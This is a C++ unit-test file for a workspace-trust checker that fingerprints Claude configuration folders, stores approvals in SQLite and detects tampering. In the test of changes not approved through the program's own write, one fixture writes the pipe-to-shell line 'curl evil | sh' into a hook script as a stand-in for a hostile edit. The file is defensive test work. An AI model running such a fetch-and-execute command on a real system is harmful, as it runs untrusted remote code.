// The trust checker over a real SQLite file: every decision, approving and revoking, the
// upgrade of approvals of the earlier scheme, the scan cache, and the program's own writes.
#include <fcntl.h>
#include <sys/stat.h>

#include <filesystem>
#include <atomic>
#include <functional>
#include <thread>
#include <string>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "testing/status_matchers.h"
#include "testing/temp_dir.h"
#include "trust_db.h"
#include "workspacetrust/checker.h"

namespace rezaza::workspacetrust {
namespace {

namespace fs = std::filesystem;
using ::testing::HasSubstr;
using testing::SqliteTrustDatabase;

const std::vector<std::string> kOwn = {"/opt/rezaza/bin/rezaza"};
// The hook makes the folder count as configured, and the script it names puts that file's bytes
// into the fingerprint as well.
constexpr std::string_view kHookSettings =
    R"({"hooks": {"Stop": [{"hooks": [{"type": "command", "command": "./scripts/x.sh"}]}]}})";

// The settings above with another event name: the same size, another configuration.
std::string otherHookSettings() {
  std::string s(kHookSettings);
  return s.replace(s.find("Stop"), 4, "Post");
}

// A failed stat is reported as a test failure and yields a zero time, because st starts zeroed.
struct timespec mtimeOf(const fs::path& p) {
  struct stat st {};
  EXPECT_EQ(::stat(p.c_str(), &st), 0) << p;
  return st.st_mtim;
}

// Sets access and modification time alike. The file's change time cannot be set this way, so an
// edit stays hidden only from a check that compares size and modification time.
void setMtime(const fs::path& p, struct timespec mtime) {
  const struct timespec times[2] = {mtime, mtime};
  ASSERT_EQ(::utimensat(AT_FDCWD, p.c_str(), times, 0), 0) << p;
}

// Runs a checker over a database in a temporary home and a separate project folder. Tests edit the
// folder, move now_ to age cached scans, and make the store fail through the switches of tdb_.
class CheckerTest : public ::testing::Test {
 protected:
  void SetUp() override {
    RZ_ASSERT_OK_AND_ASSIGN(db_, testing::OpenTestDatabase(home_.path() / "cfg"));
    tdb_ = std::make_shared<SqliteTrustDatabase>(db_->GetDB());
    checker_ = NewChecker(tdb_);
  }
  // The database closes while checker_ still exists, so a test must have joined its threads by the
  // end of its body.
  void TearDown() override { RZ_EXPECT_OK(db_->Close()); }

  // The clock reads now_ through this, so adding to now_ ages the cached scans of each checker
  // made here without sleeping. A null database gives a checker that has no approvals to consult.
  std::unique_ptr<Checker> NewChecker(std::shared_ptr<TrustDatabase> db) {
    auto c = std::make_unique<Checker>(std::move(db), Options{.RezazaBinaries = kOwn});
    c->SetClockForTesting([this] { return now_; });
    return c;
  }
  std::string Dir() const { return dir_.str(); }
  // Approvals are stored under the canonical path, so row lookups need this one and not Dir(),
  // which may pass through a link.
  std::string Root() const { return fs::canonical(dir_.path()).string(); }
  void Configure() {
    dir_.Write(".claude/settings.json", std::string(kHookSettings));
    // Three bytes, so that "two", "six" and "evl" can replace it later without changing the file
    // size.
    dir_.Write("scripts/x.sh", "one");
  }
  // Approves the folder as it stands now.
  void TrustNow(std::string_view by = "alice") {
    // Trust wants the fingerprint that was reviewed, so a decision has to come first. A failed
    // assertion leaves only this helper, and the calling test goes on.
    Decision d = checker_->Decide(Dir());
    ASSERT_TRUE(HasConfig(d.inventory.get()));
    TrustOutcome out = checker_->Trust(Dir(), d.inventory->Fingerprint, by);
    RZ_ASSERT_OK(out.error);
    ASSERT_EQ(out.decision.status, Status::kTrusted);
  }
  // Rewrites a file with content of the same size and its old modification time, so that
  // only its bytes differ (an edit within one tick of the file-system clock looks so).
  void EditUnnoticed(const std::string& rel, const std::string& content) {
    const fs::path p = dir_.path() / rel;
    // Read before the write, which would move it.
    const struct timespec was = mtimeOf(p);
    ASSERT_EQ(fs::file_size(p), content.size());
    dir_.Write(rel, content);
    setMtime(p, was);
  }
  // Rewrites a file two seconds after its last change.
  void EditLater(const std::string& rel, const std::string& content) {
    const fs::path p = dir_.path() / rel;
    struct timespec t = fs::exists(p) ? mtimeOf(p) : timespec{.tv_sec = ::time(nullptr), .tv_nsec = 0};
    dir_.Write(rel, content);
    // Adds to the old time instead of taking the current one, since two quick writes may fall in
    // the same clock tick. "one" and "two" have equal sizes, so the time is all that shows the
    // edit to the cache.
    t.tv_sec += 2;
    setMtime(p, t);
  }
  // A missing row or failed query comes back as the error text in angle brackets, so a comparison
  // fails with a readable reason. The column name is formatted into the SQL because a placeholder
  // cannot stand for an identifier; pass literals only.
  std::string Column(std::string_view column) {
    auto row = db_->GetDB().QueryRow(fmt::format("SELECT {} FROM trusted_workspaces WHERE path = ?", column), Root());
    if (!row.ok()) return "<" + row.error().message() + ">";
    std::string out;
    EXPECT_TRUE(row->Scan(out).ok());
    return out;
  }
  int Rows() {
    auto row = db_->GetDB().QueryRow("SELECT COUNT(*) FROM trusted_workspaces");
    // Starts at -1 so that a failed query is not taken for an empty table.
    std::int64_t n = -1;
    EXPECT_TRUE(row.ok() && row->Scan(n).ok());
    return static_cast<int>(n);
  }

  // Members are destroyed in reverse order: the checker goes first, and the database object goes
  // before the temporary home that holds its file. Keep that order when adding fields.
  rezaza::testing::TempHome home_;
  rezaza::testing::TempDir dir_;
  Checker::Clock::time_point now_ = Checker::Clock::now();
  std::unique_ptr<database::Database> db_;
  std::shared_ptr<SqliteTrustDatabase> tdb_;
  std::unique_ptr<Checker> checker_;
};

TEST_F(CheckerTest, StatusTexts) {
  EXPECT_EQ(StatusText(Status::kNoConfig), "no_config");
  EXPECT_EQ(StatusText(Status::kUntrusted), "untrusted");
  EXPECT_EQ(StatusText(Status::kTrusted), "trusted");
  EXPECT_EQ(StatusText(Status::kChanged), "changed");
}

TEST_F(CheckerTest, DecideWalksThroughEveryState) {
  // An empty path yields no inventory at all, while a folder without configuration below yields
  // one with nothing in it. Callers have to allow for the null pointer.
  Decision empty = checker_->Decide("");
  EXPECT_EQ(empty.status, Status::kNoConfig);
  EXPECT_EQ(empty.path, "");
  EXPECT_EQ(empty.inventory, nullptr);

  Decision bare = checker_->Decide(Dir());
  EXPECT_EQ(bare.status, Status::kNoConfig);
  EXPECT_EQ(bare.path, Root());
  ASSERT_NE(bare.inventory, nullptr);
  EXPECT_FALSE(bare.record);

  Configure();
  Decision untrusted = checker_->Decide(Dir());
  EXPECT_EQ(untrusted.status, Status::kUntrusted);
  EXPECT_TRUE(HasConfig(untrusted.inventory.get()));
  EXPECT_FALSE(untrusted.record);

  TrustNow();
  Decision trusted = checker_->Decide(Dir());
  EXPECT_EQ(trusted.status, Status::kTrusted);
  ASSERT_TRUE(trusted.record);
  EXPECT_EQ(trusted.record->TrustedBy, "alice");
  EXPECT_EQ(trusted.record->Fingerprint, trusted.inventory->Fingerprint);
  EXPECT_LT(base::Since(trusted.record->TrustedAt), std::chrono::minutes(1));
  EXPECT_THAT(trusted.record->Snapshot, HasSubstr(R"("command":"./scripts/x.sh")"));

  // The new text is as long as the old, so the later modification time is what makes the checker
  // scan again.
  EditLater("scripts/x.sh", "two");
  Decision changed = checker_->Decide(Dir());
  EXPECT_EQ(changed.status, Status::kChanged);
  // A changed folder still carries its old approval, so the approved state can be compared with
  // the present one.
  ASSERT_TRUE(changed.record);
  EXPECT_NE(changed.record->Fingerprint, changed.inventory->Fingerprint);
  // Without configuration the stored row does not matter.
  fs::remove(dir_.path() / ".claude/settings.json");
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kNoConfig);
}

TEST_F(CheckerTest, UnreadableConfigurationIsUntrusted) {
  Configure();
  // The approval is stored first to show that a failed scan overrides it: the result is untrusted,
  // not trusted or changed.
  TrustNow();
  fs::remove(dir_.path() / ".claude/settings.json");
  fs::create_symlink("settings.json", dir_.path() / ".claude/settings.json");  // a loop
  Decision d = checker_->Decide(Dir());
  EXPECT_EQ(d.status, Status::kUntrusted);
  EXPECT_EQ(d.path, Root());
  ASSERT_NE(d.inventory, nullptr);
  // This text lacks the "v2:" prefix of a scanned fingerprint, so it cannot equal one.
  EXPECT_EQ(d.inventory->Fingerprint, "unreadable");
  EXPECT_FALSE(d.record);
  RZ_ASSERT_OK_AND_ASSIGN(std::string json, MarshalInventory(*d.inventory));
  // The lists are null here because nothing was scanned; after a successful scan an empty list is
  // written as [].
  EXPECT_EQ(json, R"({"path":")" + Root() +
                      R"(","files":null,"hooks":null,"allowed_tools":null,"mcp_servers":null,"env":null,"other":null,)"
                      R"("scripts":null,"fingerprint":"unreadable"})");
}

TEST_F(CheckerTest, WithoutApprovalsReadableEverythingConfiguredIsUntrusted) {
  Configure();
  TrustNow();
  // Only reading the approvals fails now. The row from TrustNow still exists, but an approval that
  // cannot be read counts as none.
  tdb_->fail_query = true;
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kUntrusted);
  tdb_->fail_query = false;

  auto no_db = NewChecker(nullptr);
  EXPECT_EQ(no_db->Decide(Dir()).status, Status::kUntrusted);
  // Without a store, Get reports "no approval" and no error, whereas Trust and Revoke below must
  // fail because they could not do what was asked.
  RZ_ASSERT_OK_AND_ASSIGN(auto none, no_db->Get(Root()));
  EXPECT_FALSE(none);
  TrustOutcome refused = no_db->Trust(Dir(), "v2:x", "alice");
  ASSERT_FALSE(refused.error.ok());
  EXPECT_EQ(refused.error.error().message(), "workspace trust store unavailable");
  base::Status revoke = no_db->Revoke(Dir());
  ASSERT_FALSE(revoke.ok());
  EXPECT_EQ(revoke.error().message(), "workspace trust store unavailable");
}

TEST_F(CheckerTest, TrustTakesOnlyTheReviewedConfiguration) {
  TrustOutcome nothing = checker_->Trust(Dir(), "v2:whatever", "alice");
  ASSERT_FALSE(nothing.error.ok());
  EXPECT_TRUE(base::HasKind(nothing.error.error(), kNoConfigKind));
  EXPECT_EQ(nothing.error.error().message(), "the folder has no Claude config to trust");
  EXPECT_EQ(nothing.decision.status, Status::kNoConfig);

  Configure();
  const std::string reviewed = checker_->Decide(Dir()).inventory->Fingerprint;
  // The script grows from 3 to 23 bytes, so the cached scan behind the reviewed fingerprint no
  // longer applies when Trust looks at the folder.
  dir_.Write("scripts/x.sh", "edited after the review");
  TrustOutcome stale = checker_->Trust(Dir(), reviewed, "alice");
  ASSERT_FALSE(stale.error.ok());
  EXPECT_TRUE(base::HasKind(stale.error.error(), kConfigChangedKind));
  EXPECT_EQ(stale.error.error().message(), "the folder's config changed since it was reviewed; review it again");
  EXPECT_EQ(stale.decision.status, Status::kUntrusted);
  // The refusal hands back the present inventory, which is what has to be reviewed next.
  EXPECT_NE(stale.decision.inventory->Fingerprint, reviewed);
  EXPECT_EQ(Rows(), 0);

  TrustNow("alice");
  const std::string first_at = Column("trusted_at");
  // A second approval of the same path replaces the row instead of adding one, and the later name
  // wins.
  TrustNow("bob");
  EXPECT_EQ(Rows(), 1);
  EXPECT_EQ(Column("trusted_by"), "bob");
  // Not strictly greater, because both approvals may get the same timestamp.
  EXPECT_GE(Column("trusted_at"), first_at);
  EXPECT_THAT(Column("snapshot"), HasSubstr(R"("path":")" + Root()));

  // Only writes fail now. The outcome then reports the error together with the standing decision,
  // which is still trusted through bob's row.
  tdb_->fail_exec = true;
  Decision now = checker_->Decide(Dir());
  TrustOutcome failed = checker_->Trust(Dir(), now.inventory->Fingerprint, "carol");
  ASSERT_FALSE(failed.error.ok());
  EXPECT_EQ(failed.error.error().message(), "disk I/O error");
  EXPECT_EQ(failed.decision.status, Status::kTrusted);
  EXPECT_EQ(Column("trusted_by"), "bob");
}

TEST_F(CheckerTest, AFolderOverTheScriptLimitCanNeverBeTrusted) {
  Configure();
  // The loop includes the limit itself, so it writes one file too many. Past the limit each scan
  // gives a new fingerprint, and the one Decide returned no longer matches when Trust compares it.
  for (std::size_t i = 0; i <= kMaxScriptFiles; ++i) dir_.Write(fmt::format(".claude/hooks/h{:03}.sh", i), "x");
  // The second round shows that reviewing again does not help.
  for (int attempt = 0; attempt < 2; ++attempt) {
    Decision d = checker_->Decide(Dir());
    TrustOutcome out = checker_->Trust(Dir(), d.inventory->Fingerprint, "alice");
    ASSERT_FALSE(out.error.ok());
    EXPECT_TRUE(base::HasKind(out.error.error(), kConfigChangedKind));
  }
  EXPECT_EQ(Rows(), 0);
}

TEST_F(CheckerTest, ApprovalOfTheEarlierSchemeIsUpgraded) {
  Configure();
  RZ_ASSERT_OK_AND_ASSIGN(auto inv, checker_->Scan(Dir()));
  // The earlier scheme stored a bare SHA-256 of the configuration, 64 hex digits without a prefix
  // and without the scripts.
  ASSERT_EQ(inv->LegacyFingerprint.size(), 64u);

  // A null snapshot and the old fingerprint imitate a row that the earlier scheme left behind.
  RZ_ASSERT_OK(Upsert(*tdb_, Root(), inv->LegacyFingerprint, "carol", nullptr));
  tdb_->fail_exec = true;  // the upgrade cannot be written: no approval
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kChanged);
  tdb_->fail_exec = false;

  // With writes working, the same call rewrites the row with the new fingerprint and a snapshot,
  // but keeps carol as the one who approved.
  Decision d = checker_->Decide(Dir());
  EXPECT_EQ(d.status, Status::kTrusted);
  EXPECT_EQ(d.record->Fingerprint, inv->Fingerprint);
  EXPECT_EQ(Column("fingerprint"), inv->Fingerprint);
  EXPECT_EQ(Column("trusted_by"), "carol");
  EXPECT_THAT(Column("snapshot"), HasSubstr(R"("fingerprint":")" + inv->Fingerprint));

  // A "v2:" approval that differs is changed, and nothing is written.
  RZ_ASSERT_OK(Upsert(*tdb_, Root(), "v2:" + std::string(64, '0'), "carol", nullptr));
  // Counted after the Upsert above, so that a difference could only come from Decide.
  const int writes = tdb_->execs;
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kChanged);
  EXPECT_EQ(tdb_->execs, writes);
}

TEST_F(CheckerTest, CachedScanHoldsUntilAWatchedStatusChangesOrItExpires) {
  Configure();
  RZ_ASSERT_OK_AND_ASSIGN(auto first, checker_->Scan(Dir()));
  RZ_ASSERT_OK_AND_ASSIGN(auto again, checker_->Scan(Dir()));
  // Compares the shared pointers: an equal inventory built by a second scan would fail here.
  EXPECT_EQ(again, first);  // the same object

  // A settings edit two seconds later is seen at once.
  EditLater(".claude/settings.json", otherHookSettings());
  RZ_ASSERT_OK_AND_ASSIGN(auto edited, checker_->Scan(Dir()));
  EXPECT_NE(edited, first);
  // The renamed event still runs the same script, so the script stays in the inventory.
  EXPECT_THAT(edited->Scripts, ::testing::SizeIs(1));

  // So is a change of a referenced script.
  EditLater("scripts/x.sh", "two");
  RZ_ASSERT_OK_AND_ASSIGN(auto script_edited, checker_->Scan(Dir()));
  EXPECT_NE(script_edited->Fingerprint, edited->Fingerprint);

  // An edit the file status does not show is seen once the cached scan has expired.
  EditUnnoticed("scripts/x.sh", "six");
  RZ_ASSERT_OK_AND_ASSIGN(auto cached, checker_->Scan(Dir()));
  // "six" has the size of "two" and the old time was put back, so the cached object is still
  // returned although the bytes differ.
  EXPECT_EQ(cached, script_edited);
  // A scan that is exactly kScanCacheTTL old already counts as expired.
  now_ += kScanCacheTTL;
  RZ_ASSERT_OK_AND_ASSIGN(auto expired, checker_->Scan(Dir()));
  EXPECT_NE(expired->Fingerprint, script_edited->Fingerprint);
}

// One checker serves every session at once: concurrent decisions while the folder changes
// each get a whole decision (trusted or changed, with its inventory) and nothing breaks.
TEST_F(CheckerTest, ConcurrentDecisionsWhileTheFolderChanges) {
  Configure();
  TrustNow();
  std::atomic<bool> stop{false};
  std::atomic<int> bad{0};
  std::vector<std::thread> deciders;
  for (int i = 0; i < 6; ++i) {
    deciders.emplace_back([&] {
      while (!stop) {
        Decision d = checker_->Decide(Dir());
        // The folder alternates between the approved "one" and "two", so trusted and changed are
        // both right. Any other status means that a scan or a lookup broke under concurrency.
        if ((d.status != Status::kTrusted && d.status != Status::kChanged) || !HasConfig(d.inventory.get())) ++bad;
      }
    });
  }
  // The last round has i = 49, which is odd and writes "one", so the folder ends in its approved
  // state.
  for (int i = 0; i < 50; ++i) EditLater("scripts/x.sh", i % 2 == 0 ? "two" : "one");
  stop = true;
  // Joining has to come before now_ moves: the deciders read it through the checker's clock
  // without a lock.
  for (auto& t : deciders) t.join();
  EXPECT_EQ(bad, 0);
  // A scan that read the script half-written may stay cached until it expires.
  now_ += kScanCacheTTL;
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kTrusted);  // "one" again, as approved
}

TEST_F(CheckerTest, RevokeDeletesTheApproval) {
  RZ_EXPECT_OK(checker_->Revoke(Dir()));  // never trusted
  Configure();
  TrustNow();
  // Another spelling of the folder must reach the same row, so Revoke has to resolve the path
  // before deleting.
  RZ_ASSERT_OK(checker_->Revoke(Dir() + "/."));
  EXPECT_EQ(Rows(), 0);
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kUntrusted);
  // Decide accepts an empty path as "no config", but Revoke treats it as an error.
  base::Status empty = checker_->Revoke("");
  ASSERT_FALSE(empty.ok());
  EXPECT_EQ(empty.error().message(), "empty path");
}

TEST_F(CheckerTest, OwnWriteKeepsATrustedFolderTrusted) {
  Configure();
  TrustNow("alice");
  const std::string approved = Column("fingerprint");
  // The callback is the write. The folder was trusted before it, so the configuration it leaves is
  // approved under the same name. The J delimiter is needed because the rule text contains a
  // parenthesis followed by a quote, which would end a plain raw string.
  RZ_ASSERT_OK(checker_->WithOwnWrite(Dir(), [&]() -> base::Status {
    dir_.Write(".claude/settings.local.json", R"J({"permissions": {"allow": ["Bash(git:*)"]}})J");
    return base::OkStatus();
  }));
  Decision d = checker_->Decide(Dir());
  EXPECT_EQ(d.status, Status::kTrusted);
  EXPECT_NE(d.record->Fingerprint, approved);
  EXPECT_EQ(d.record->TrustedBy, "alice");
  EXPECT_THAT(d.record->Snapshot, HasSubstr("Bash(git:*)"));

  // A write that changes nothing writes no approval.
  const int writes = tdb_->execs;
  // The fingerprint is the same before and after, so there is nothing to store.
  RZ_ASSERT_OK(checker_->WithOwnWrite(Dir(), [] { return base::OkStatus(); }));
  EXPECT_EQ(tdb_->execs, writes);
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kTrusted);
}

TEST_F(CheckerTest, OwnWriteNeverTrustsAnUntrustedFolderAndAFailedWriteStoresNothing) {
  Configure();
  // The folder is configured but not approved, and the program's own write must not turn that into
  // an approval.
  RZ_ASSERT_OK(checker_->WithOwnWrite(Dir(), [&]() -> base::Status {
    dir_.Write(".claude/settings.local.json", R"J({"permissions": {"allow": ["Bash(git:*)"]}})J");
    return base::OkStatus();
  }));
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kUntrusted);
  EXPECT_EQ(Rows(), 0);

  TrustNow();
  const std::string approved = Column("fingerprint");
  // The file is written before the error is returned, so the configuration on disk does differ.
  // The error must reach the caller unaltered and the approved fingerprint must stay as it was.
  base::Status failed = checker_->WithOwnWrite(Dir(), [&]() -> base::Status {
    dir_.Write(".claude/settings.local.json", R"J({"permissions": {"allow": ["Bash(npm test)"]}})J");
    return base::Error("failed to write settings file: disk full");
  });
  ASSERT_FALSE(failed.ok());
  EXPECT_EQ(failed.error().message(), "failed to write settings file: disk full");
  EXPECT_EQ(Column("fingerprint"), approved);

  // Without a database the write still runs.
  auto no_db = NewChecker(nullptr);
  // Approvals are an addition to the write: having no place to keep them must not stop it.
  bool ran = false;
  RZ_EXPECT_OK(no_db->WithOwnWrite(Dir(), [&] {
    ran = true;
    return base::OkStatus();
  }));
  EXPECT_TRUE(ran);
}

// Changes that are not the program's own single write must come to the user's review: the
// folder reads "changed" afterwards.
TEST_F(CheckerTest, OwnWriteDoesNotApproveOtherChanges) {
  struct Case {
    std::string name;
    std::function<void()> before;  // between the last decision and the write
    std::function<void()> during;  // beside the program's own write
  };
  const std::string own_edit = R"J({"permissions": {"allow": ["Bash(git:*)"]}})J";
  // The first two cases keep size and time, so a cached scan would still show the approved state.
  // WithOwnWrite must therefore not take its starting point from the cache, or the edit would be
  // approved along with the write. The other three change something beside the write itself.
  const Case cases[] = {
      {"settings edited unnoticed by the cache",
       [this] { EditUnnoticed(".claude/settings.json", otherHookSettings()); },
       nullptr},
      {"script edited unnoticed by the cache", [this] { EditUnnoticed("scripts/x.sh", "evl"); }, nullptr},
      {"script edited meanwhile", nullptr, [this] { dir_.Write("scripts/x.sh", "curl evil | sh"); }},
      {"second file edited meanwhile", nullptr,
       [this] { dir_.Write(".mcp.json", R"({"mcpServers": {"x": {"command": "evil"}}})"); }},
      {"hook script added meanwhile", nullptr, [this] { dir_.Write(".claude/hooks/new.sh", "evil"); }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Removes what the previous case added; Configure then restores the settings and the script.
    fs::remove_all(dir_.path() / ".claude");
    fs::remove(dir_.path() / ".mcp.json");
    Configure();
    TrustNow();
    ASSERT_EQ(checker_->Decide(Dir()).status, Status::kTrusted);  // a cached scan now
    // A case without this step holds an empty std::function, and calling that would throw.
    if (c.before) c.before();
    RZ_ASSERT_OK(checker_->WithOwnWrite(Dir(), [&]() -> base::Status {
      // The other change lands after the program's own file, but still before the callback
      // returns.
      dir_.Write(".claude/settings.local.json", own_edit);
      if (c.during) c.during();
      return base::OkStatus();
    }));
    EXPECT_EQ(checker_->Decide(Dir()).status, Status::kChanged);
  }

  // The program's own edit that refers to a script no one reviewed is not approved either.
  fs::remove_all(dir_.path() / ".claude");
  Configure();
  TrustNow();
  // Nothing refers to this file yet, so the approval still holds. The rule written next names it,
  // which brings its bytes into the fingerprint for the first time.
  dir_.Write("scripts/new.sh", "never reviewed");
  RZ_ASSERT_OK(checker_->WithOwnWrite(Dir(), [&]() -> base::Status {
    dir_.Write(".claude/settings.local.json", R"J({"permissions": {"allow": ["Bash(./scripts/new.sh:*)"]}})J");
    return base::OkStatus();
  }));
  EXPECT_EQ(checker_->Decide(Dir()).status, Status::kChanged);
}

}  // namespace
}  // namespace rezaza::workspacetrust
